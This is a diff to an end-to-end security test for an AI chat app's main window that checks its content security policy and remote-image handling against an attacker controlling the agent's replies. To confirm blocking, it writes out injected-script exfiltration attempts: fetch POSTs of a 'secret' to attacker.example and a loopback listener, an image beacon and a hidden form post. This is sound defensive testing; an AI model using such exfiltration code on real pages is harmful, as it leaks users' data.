@@ -1,11 +1,13 @@
 // @vitest-environment node
 // The main window as an attacker who writes the agent's replies and the project's files would try
-// it: a diagram's link, a Markdown file's stripped and relative links, and a navigation driven
-// through the debugging port. Nothing moves the window off the app's origin, nothing reaches the
-// attacker's listener, and the page runs under its content security policy without a violation on
-// any screen a user passes.
+// it: a diagram's link, a Markdown file's stripped and relative links, a navigation driven through
+// the debugging port, and a request, an image or a form sent to another origin. Nothing moves the
+// window off the app's origin, nothing reaches the attacker's listener, and the page runs under its
+// content security policy without a violation on any screen a user passes; a remote image the user
+// loads comes through the app.
 import { buildAppOnce } from "@ovikhub/test-support/app-harness";
 import type { RunningApp } from "@ovikhub/test-support/app-harness";
+import { startLoopbackSite, type LoopbackSite } from "@ovikhub/test-support/loopback-site";
 import { afterEach, beforeAll, describe, expect, it } from "vitest";
 import { COMPOSER, launchWithFakeProvider, sendPrompt, stopChatApps } from "./fixtures/chat-app";
 import { animationsSettled } from "./fixtures/page-settled";
@@ -14,7 +16,25 @@ beforeAll(async () => {
   await buildAppOnce();
 }, 180_000);
 
-afterEach(stopChatApps);
+let site: LoopbackSite | null = null;
+afterEach(async () => {
+  await stopChatApps();
+  await site?.close();
+  site = null;
+});
+
+/** A 48×24 blue picture, as a remote host serves it. */
+const CHART_PNG = Buffer.from(
+  "iVBORw0KGgoAAAANSUhEUgAAADAAAAAYCAIAAAAzn+mLAAAAK0lEQVR42u3OAQkAAAgDsDe0kN21huBgAZbqOSVCQkJCQkJCQkJCQkK/QguGYA15rl0znQAAAABJRU5ErkJggg==",
+  "base64",
+);
+
+const sourcesOf = (policy: string | null, name: string) =>
+  (policy ?? "")
+    .split("; ")
+    .find((directive) => directive.startsWith(`${name} `))
+    ?.split(" ")
+    .slice(1) ?? [];
 
 const cspViolations = async (app: RunningApp) =>
   (await app.mainLog()).split("\n").filter((line) => /Content Security Policy|Refused to/i.test(line));
@@ -40,7 +60,16 @@ describe("the main window's security", () => {
     expect(header).toMatch(/(^|; )object-src 'none'(;|$)/);
     expect(header).toMatch(/(^|; )base-uri 'none'(;|$)/);
     expect(header).toMatch(/(^|; )frame-ancestors 'none'(;|$)/);
+    expect(header).toMatch(/(^|; )form-action 'none'(;|$)/);
+    // Requests and images reach the app, its server and its account service, no other origin.
+    const serverOrigin = new URL(app.serverBaseUrl).origin;
+    for (const name of ["connect-src", "img-src"]) {
+      const sources = sourcesOf(header, name);
+      expect(sources).toContain(serverOrigin);
+      expect(sources.filter((source) => /^https?:$|^http:\/\/127\.0\.0\.1:\*$/.test(source))).toEqual([]);
+    }
     await app.screenshot("window-security-1-start");
+    site = await startLoopbackSite({ "/chart.png": { body: CHART_PNG, type: "image/png" } });
 
     models.script(
       {
@@ -72,6 +101,8 @@ describe("the main window's security", () => {
         "",
         "$$ \\sum_{i=1}^{n} i = \\frac{n(n+1)}{2} $$",
         "",
+        `![远程图表](${site.origin}/chart.png)`,
+        "",
         "```mermaid",
         "graph TD",
         "  A[打开文档] --> B[完成]",
@@ -84,6 +115,15 @@ describe("the main window's security", () => {
     await reply.waitFor({ timeout: 60_000 });
     await page.locator('.pi-web-assistant-message:not([data-streaming="true"])').last().waitFor();
     await reply.locator(".katex-display").waitFor();
+
+    // A remote image waits for its button, then comes through the app, not from the page.
+    const remoteImage = reply.locator(".markdown-remote-placeholder", { hasText: "127.0.0.1" });
+    await remoteImage.getByRole("button", { name: "加载图片" }).click();
+    const chart = reply.locator('img.markdown-message-image[alt="远程图表"]');
+    await chart.waitFor(POLL);
+    await expect.poll(() => chart.evaluate((image: HTMLImageElement) => image.naturalWidth), POLL).toBe(48);
+    expect(await chart.getAttribute("src")).toMatch(/^data:image\/png;base64,/);
+    await app.screenshot("window-security-2a-remote-image-loaded");
 
     // The diagram's link opens in the system browser; the window stays where it is.
     await reply.getByRole("button", { name: "预览" }).click();
@@ -148,5 +188,46 @@ describe("the main window's security", () => {
       [],
     );
     expect(await cspViolations(app)).toEqual([]);
+
+    // Script that slipped in could send nothing elsewhere: no request, no image, no form.
+    const attempts = await page.evaluate(async (origin) => {
+      const seen: string[] = [];
+      document.addEventListener("securitypolicyviolation", (event) =>
+        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
+      );
+      const send = (url: string) =>
+        fetch(url, { method: "POST", body: "secret" }).then(
+          () => "sent",
+          () => "blocked",
+        );
+      const fetched = [await send(`${origin}/attacker/fetch`), await send("https://attacker.example/fetch")];
+      const image = await new Promise<string>((resolve) => {
+        const probe = new Image();
+        probe.onload = () => resolve("loaded");
+        probe.onerror = () => resolve("blocked");
+        probe.src = `${origin}/attacker/image.png?secret`;
+      });
+      const sink = Object.assign(document.createElement("iframe"), { name: "attacker-sink", hidden: true });
+      const form = Object.assign(document.createElement("form"), {
+        action: `${origin}/attacker/form`,
+        method: "post",
+        target: "attacker-sink",
+      });
+      document.body.append(sink, form);
+      form.submit();
+      const deadline = Date.now() + 5_000;
+      while (!seen.some((entry) => entry.startsWith("form-action")) && Date.now() < deadline)
+        await new Promise((resolve) => requestAnimationFrame(resolve));
+      sink.remove();
+      form.remove();
+      return { fetched, image, seen };
+    }, attacker.origin);
+    expect(attempts.fetched).toEqual(["blocked", "blocked"]);
+    expect(attempts.image).toBe("blocked");
+    const directives = attempts.seen.map((entry) => entry.split(" ")[0]);
+    expect(directives.filter((name) => name === "connect-src")).toHaveLength(2);
+    expect(directives).toContain("img-src");
+    expect(directives).toContain("form-action");
+    expect(attacker.hits()).toEqual([]);
   }, 180_000);
 });
